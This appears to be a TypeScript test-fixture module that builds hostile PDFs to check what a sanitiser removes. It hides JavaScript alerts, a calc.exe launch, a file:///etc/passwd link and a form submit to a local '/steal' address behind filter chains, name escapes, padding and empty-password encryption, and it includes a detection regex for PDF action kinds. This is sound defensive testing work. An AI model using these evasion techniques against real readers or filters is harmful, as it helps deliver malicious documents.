import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { deflateSync } from 'node:zlib';
import { getDocument } from 'pdfjs-dist/legacy/build/pdf.mjs';

// PDFs written byte by byte for the tests, each hiding an action the way an attacker would: in
// object streams under unusual filters, behind name escapes and padding, in name trees, links and
// form fields, or in a file encrypted with an empty user password. Every one has a page of text,
// so that what survives the rewrite can be read back.

export const pageText = 'Kavrel infusion pump service manual: check the occlusion sensor before every use.';

interface Part {
  id: number;
  /** The object's text, without "n 0 obj" around it. */
  body: string;
  /** Packed into the one object stream instead of standing alone. */
  packed?: boolean;
}

export type StreamEncoding = 'flate' | 'asciihex' | 'ascii85' | 'chain' | 'predictor' | 'lzw' | 'runlength';

export interface HostileOptions {
  /** Added to the catalogue's dictionary. */
  catalog?: string;
  /** Added to the page's dictionary. */
  page?: string;
  /** More objects, numbered from 10. */
  objects?: { id: number; body: string; packed?: boolean }[];
  /** How the object stream, when any object is packed, is encoded. */
  encoding?: StreamEncoding;
  /** The object stream's /Type written with an escape, as /Obj#53tm. */
  escapedType?: boolean;
  /** Whitespace inside the object stream's dictionary, ahead of its "stream" keyword. */
  paddingBytes?: number;
}

function ascii85(data: Buffer): string {
  let out = '';
  for (let index = 0; index < data.length; index += 4) {
    const chunk = Buffer.alloc(4);
    data.copy(chunk, 0, index, Math.min(index + 4, data.length));
    const taken = Math.min(4, data.length - index);
    let value = chunk.readUInt32BE(0);
    if (value === 0 && taken === 4) {
      out += 'z';
      continue;
    }
    const digits: string[] = [];
    for (let digit = 0; digit < 5; digit++) {
      digits.unshift(String.fromCharCode(33 + (value % 85)));
      value = Math.floor(value / 85);
    }
    out += digits.slice(0, taken + 1).join('');
  }
  return `${out}~>`;
}

/** Literal runs of at most 128 bytes, then the end mark. */
function runLength(data: Buffer): Buffer {
  const parts: Buffer[] = [];
  for (let start = 0; start < data.length; start += 128) {
    const run = data.subarray(start, start + 128);
    parts.push(Buffer.from([run.length - 1]), run);
  }
  parts.push(Buffer.from([128]));
  return Buffer.concat(parts);
}

/** LZW as PDF writes it: 9 to 12 bit codes, a clear code first, codes widening one early. */
function lzw(data: Buffer): Buffer {
  const bits: number[] = [];
  let width = 9;
  const put = (code: number) => {
    for (let bit = width - 1; bit >= 0; bit--) bits.push((code >> bit) & 1);
  };
  let table = new Map<string, number>();
  let next = 258;
  const reset = () => {
    table = new Map(Array.from({ length: 256 }, (_, code) => [String.fromCharCode(code), code]));
    next = 258;
    width = 9;
  };
  reset();
  put(256);
  let current = '';
  for (const byte of data) {
    const extended = current + String.fromCharCode(byte);
    if (table.has(extended)) {
      current = extended;
      continue;
    }
    put(table.get(current) ?? 0);
    table.set(extended, next++);
    if (next + 1 > 1 << width && width < 12) width += 1;
    if (next >= 4094) {
      put(256);
      reset();
    }
    current = String.fromCharCode(byte);
  }
  // Every code put is one the table holds: it starts with every byte and grows by what it met.
  if (current !== '') put(table.get(current) ?? 0);
  put(257);
  const bytes = Buffer.alloc(Math.ceil(bits.length / 8));
  bits.forEach((bit, index) => {
    if (bit) bytes.writeUInt8(bytes.readUInt8(index >> 3) | (0x80 >> (index & 7)), index >> 3);
  });
  return bytes;
}

/** PNG "Up" rows of `columns` bytes, as /Predictor 12 expects. */
function upPredicted(data: Buffer, columns: number): Buffer {
  const rows: Buffer[] = [];
  const padded = Buffer.alloc(Math.ceil(data.length / columns) * columns, 0x20);
  data.copy(padded);
  let previous = Buffer.alloc(columns);
  for (let start = 0; start < padded.length; start += columns) {
    const row = padded.subarray(start, start + columns);
    const encoded = Buffer.alloc(columns + 1);
    encoded[0] = 2;
    for (let index = 0; index < columns; index++) encoded[index + 1] = ((row[index] ?? 0) - (previous[index] ?? 0) + 256) & 0xff;
    rows.push(encoded);
    previous = row;
  }
  return Buffer.concat(rows);
}

function encoded(data: Buffer, encoding: StreamEncoding): { filter: string; bytes: Buffer } {
  switch (encoding) {
    case 'flate':
      return { filter: '/Filter /FlateDecode', bytes: deflateSync(data) };
    case 'asciihex':
      return { filter: '/Filter /ASCIIHexDecode', bytes: Buffer.from(`${data.toString('hex')}>`) };
    case 'ascii85':
      return { filter: '/Filter /ASCII85Decode', bytes: Buffer.from(ascii85(data)) };
    case 'chain':
      return {
        filter: '/Filter [/ASCII85Decode /ASCIIHexDecode /FlateDecode]',
        bytes: Buffer.from(ascii85(Buffer.from(`${deflateSync(data).toString('hex')}>`))),
      };
    case 'lzw':
      return { filter: '/Filter /LZWDecode', bytes: lzw(data) };
    case 'runlength':
      return { filter: '/Filter /RunLengthDecode', bytes: runLength(data) };
    case 'predictor':
      return { filter: '/Filter /FlateDecode /DecodeParms << /Predictor 12 /Columns 8 >>', bytes: deflateSync(upPredicted(data, 8)) };
  }
}

/** A one-page PDF with the parts asked for; packed objects go into an object stream, with an xref stream. */
export function hostilePdf(options: HostileOptions = {}): Buffer {
  const content = Buffer.from(`BT /F1 11 Tf 60 700 Td (${pageText}) Tj ET`);
  const parts: Part[] = [
    { id: 1, body: `<< /Type /Catalog /Pages 2 0 R ${options.catalog ?? ''} >>` },
    { id: 2, body: '<< /Type /Pages /Kids [3 0 R] /Count 1 >>' },
    {
      id: 3,
      body: `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Resources << /Font << /F1 5 0 R >> >> /Contents 4 0 R ${options.page ?? ''} >>`,
    },
    { id: 5, body: '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>' },
    ...(options.objects ?? []),
  ];
  const header = Buffer.from('%PDF-1.7\n%\xe2\xe3\xcf\xd3\n', 'latin1');
  const chunks: Buffer[] = [header];
  let length = header.length;
  const offsets = new Map<number, number>();
  const inStream = new Map<number, { stream: number; index: number }>();
  const add = (text: string | Buffer) => {
    const bytes = typeof text === 'string' ? Buffer.from(text, 'latin1') : text;
    chunks.push(bytes);
    length += bytes.length;
  };
  const startObject = (id: number) => offsets.set(id, length);

  startObject(4);
  add(`4 0 obj\n<< /Length ${content.length} >>\nstream\n`);
  add(content);
  add('\nendstream\nendobj\n');
  for (const part of parts.filter((each) => !each.packed)) {
    startObject(part.id);
    add(`${part.id} 0 obj\n${part.body}\nendobj\n`);
  }
  const packed = parts.filter((each) => each.packed);
  const streamId = 8;
  if (packed.length > 0) {
    let header = '';
    let bodies = '';
    packed.forEach((part, index) => {
      header += `${part.id} ${bodies.length} `;
      bodies += `${part.body}\n`;
      inStream.set(part.id, { stream: streamId, index });
    });
    const { filter, bytes } = encoded(Buffer.from(header + bodies, 'latin1'), options.encoding ?? 'flate');
    const type = options.escapedType ? '/Obj#53tm' : '/ObjStm';
    const padding = ' '.repeat(options.paddingBytes ?? 0);
    startObject(streamId);
    add(
      `${streamId} 0 obj\n<< /Type ${type} /N ${packed.length} /First ${header.length} ${filter} /Length ${bytes.length}${padding} >>\nstream\n`,
    );
    add(bytes);
    add('\nendstream\nendobj\n');
  }
  const size = Math.max(...parts.map((each) => each.id), streamId) + 2;
  if (packed.length === 0) {
    const xrefAt = length;
    let table = `xref\n0 ${size}\n0000000000 65535 f \n`;
    for (let id = 1; id < size; id++) {
      const at = offsets.get(id);
      table += at === undefined ? '0000000000 65535 f \n' : `${String(at).padStart(10, '0')} 00000 n \n`;
    }
    add(`${table}trailer\n<< /Size ${size} /Root 1 0 R >>\nstartxref\n${xrefAt}\n%%EOF\n`);
    return Buffer.concat(chunks);
  }
  const xrefId = size - 1;
  const xrefAt = length;
  offsets.set(xrefId, xrefAt);
  const rows = Buffer.alloc(size * 7);
  for (let id = 0; id < size; id++) {
    const row = rows.subarray(id * 7, id * 7 + 7);
    const stored = inStream.get(id);
    const at = offsets.get(id);
    if (stored !== undefined) {
      row[0] = 2;
      row.writeUInt32BE(stored.stream, 1);
      row.writeUInt16BE(stored.index, 5);
    } else if (at !== undefined) {
      row[0] = 1;
      row.writeUInt32BE(at, 1);
    } else row.writeUInt16BE(id === 0 ? 0xffff : 0, 5);
  }
  add(`${xrefId} 0 obj\n<< /Type /XRef /Size ${size} /W [1 4 2] /Root 1 0 R /Length ${rows.length} >>\nstream\n`);
  add(rows);
  add(`\nendstream\nendobj\nstartxref\n${xrefAt}\n%%EOF\n`);
  return Buffer.concat(chunks);
}

/** The PDF encrypted by qpdf with an empty user password, so that any reader opens it. */
export function encryptedPdf(bytes: Buffer, cipher: 'aes-256' | 'rc4-128', userPassword = ''): Buffer {
  const folder = mkdtempSync(path.join(tmpdir(), 'kavrel-pdf-'));
  try {
    const plain = path.join(folder, 'plain.pdf');
    const locked = path.join(folder, 'locked.pdf');
    writeFileSync(plain, bytes);
    const cipherArgs = cipher === 'aes-256' ? ['256', '--'] : ['128', '--use-aes=n', '--'];
    execFileSync('qpdf', ['--allow-weak-crypto', '--encrypt', userPassword, 'owner-secret', ...cipherArgs, plain, locked]);
    return readFileSync(locked);
  } finally {
    rmSync(folder, { recursive: true, force: true });
  }
}

const script = '<< /S /JavaScript /JS (app.alert\\(document.domain\\)) >>';
export const packedScript = (options: HostileOptions = {}): HostileOptions => ({
  catalog: '/OpenAction 10 0 R',
  objects: [{ id: 10, body: script, packed: true }],
  ...options,
});
const linkTo = (action: string) => ({
  page: '/Annots [20 0 R]',
  objects: [{ id: 20, body: `<< /Type /Annot /Subtype /Link /Rect [60 690 400 712] /Border [0 0 0] /A ${action} >>` }],
});
const formField = (action: string) => ({
  catalog: '/AcroForm << /Fields [21 0 R] >>',
  page: '/Annots [21 0 R]',
  objects: [
    {
      id: 21,
      body: `<< /Type /Annot /Subtype /Widget /FT /Btn /Ff 65536 /T (send) /P 3 0 R /Rect [60 600 200 630] /A ${action} /AA << /E ${script} /K ${script} >> >>`,
    },
  ],
});

/** Every way of hiding an action that the tests and the benchmark upload, named. */
export const hostileVariants: [string, () => Buffer][] = [
  ['a script in an object stream encoded with /ASCIIHexDecode', () => hostilePdf(packedScript({ encoding: 'asciihex' }))],
  ['a script in an object stream encoded with /ASCII85Decode', () => hostilePdf(packedScript({ encoding: 'ascii85' }))],
  ['a script in an object stream under a chain of filters', () => hostilePdf(packedScript({ encoding: 'chain' }))],
  ['a script in an object stream deflated with a predictor', () => hostilePdf(packedScript({ encoding: 'predictor' }))],
  ['a script in an object stream encoded with /LZWDecode', () => hostilePdf(packedScript({ encoding: 'lzw' }))],
  ['a script in an object stream encoded with /RunLengthDecode', () => hostilePdf(packedScript({ encoding: 'runlength' }))],
  ['a script in an object stream typed /Obj#53tm', () => hostilePdf(packedScript({ escapedType: true }))],
  ['a script in an object stream with 1.5 KB of padding before "stream"', () => hostilePdf(packedScript({ paddingBytes: 1500 }))],
  ['a file encrypted with AES-256 and an empty user password', () => encryptedPdf(hostilePdf(packedScript()), 'aes-256')],
  ['a file encrypted with RC4-128 and an empty user password', () => encryptedPdf(hostilePdf(packedScript()), 'rc4-128')],
  [
    'a script in the /Names tree',
    () =>
      hostilePdf({
        catalog: '/Names 11 0 R',
        objects: [
          { id: 11, body: '<< /JavaScript 12 0 R >>' },
          { id: 12, body: '<< /Names [(init) 10 0 R] >>' },
          { id: 10, body: script },
        ],
      }),
  ],
  ['a script behind a link', () => hostilePdf(linkTo(script))],
  [
    // As TeX writes its links: the annotation itself, action inline, packed in an object stream.
    'a link to another file inside a packed annotation',
    () => {
      const link = linkTo('<< /S /GoToR /F (other.pdf) /D (chapter) >>');
      return hostilePdf({ ...link, objects: link.objects.map((object) => ({ ...object, packed: true })) });
    },
  ],
  ['a script in a form field’s actions', () => hostilePdf(formField(script))],
  [
    'a page that runs an escaped-name script when opened',
    () => hostilePdf({ page: '/AA << /O << /S /J#61va#53cript /JS (app.alert\\(1\\)) >> >>' }),
  ],
  ['a program launch', () => hostilePdf({ catalog: '/OpenAction << /S /Launch /F (C:\\\\Windows\\\\calc.exe) /NewWindow true >>' })],
  ['a javascript: link', () => hostilePdf(linkTo('<< /S /URI /URI (javascript:app.alert\\(1\\)) >>'))],
  [
    'a file: link held in an object of its own',
    () => {
      const link = linkTo('<< /S /URI /URI 13 0 R >>');
      return hostilePdf({ ...link, objects: [...link.objects, { id: 13, body: '(file:///etc/passwd)' }] });
    },
  ],
  ['a Rendition action', () => hostilePdf({ catalog: '/OpenAction << /S /Rendition /OP 0 /JS (app.alert\\(1\\)) >>' })],
  ['a SubmitForm action', () => hostilePdf(formField('<< /S /SubmitForm /F << /FS /URL /F (http://127.0.0.1:9/steal) >> /Flags 4 >>'))],
  [
    'an XFA form',
    () =>
      hostilePdf({
        catalog: '/AcroForm << /Fields [] /XFA 14 0 R >>',
        objects: [{ id: 14, body: '<< /Length 7 >>\nstream\n<xdp/>\n\nendstream' }],
      }),
  ],
];

/** Every page's text, as PDF.js reads it. */
export async function pdfPagesText(bytes: Uint8Array): Promise<string[]> {
  const document = await getDocument({ data: new Uint8Array(bytes), isEvalSupported: false, verbosity: 0 }).promise;
  try {
    const pages: string[] = [];
    for (let number = 1; number <= document.numPages; number++) {
      const page = await document.getPage(number);
      const { items } = await page.getTextContent();
      pages.push(
        items
          .map((item) => ('str' in item ? item.str : ''))
          .join(' ')
          .replace(/\s+/g, ' ')
          .trim(),
      );
    }
    return pages;
  } finally {
    await document.destroy();
  }
}

/**
 * What a reader could still act on: qpdf writes the file out again with every stream it can
 * decode decoded and every name spelt plainly, and that text is searched for action kinds,
 * triggers, scripts, non-web addresses and encryption.
 */
export function activePartsLeft(bytes: Uint8Array): string[] {
  const folder = mkdtempSync(path.join(tmpdir(), 'kavrel-pdf-'));
  try {
    const file = path.join(folder, 'read.pdf');
    const plain = path.join(folder, 'plain.pdf');
    writeFileSync(file, bytes);
    try {
      execFileSync('qpdf', ['--qdf', '--object-streams=disable', '--decode-level=all', file, plain], { stdio: 'pipe' });
    } catch (error) {
      // 3: warnings only.
      if ((error as { status?: number }).status !== 3) throw error;
    }
    const text = readFileSync(plain, 'latin1');
    const found = text.match(
      /\/(JavaScript|JS|Launch|SubmitForm|ImportData|ResetForm|Rendition|Movie|Sound|RichMedia\w*|GoToE|GoToR|AA|OpenAction|XFA|Encrypt)\b|\((?!https?:|mailto:)[A-Za-z][A-Za-z0-9+.-]*:[^)]*\)/gi,
    );
    return [...new Set(found ?? [])].filter((each) => !/^\(D:/.test(each));
  } finally {
    rmSync(folder, { recursive: true, force: true });
  }
}
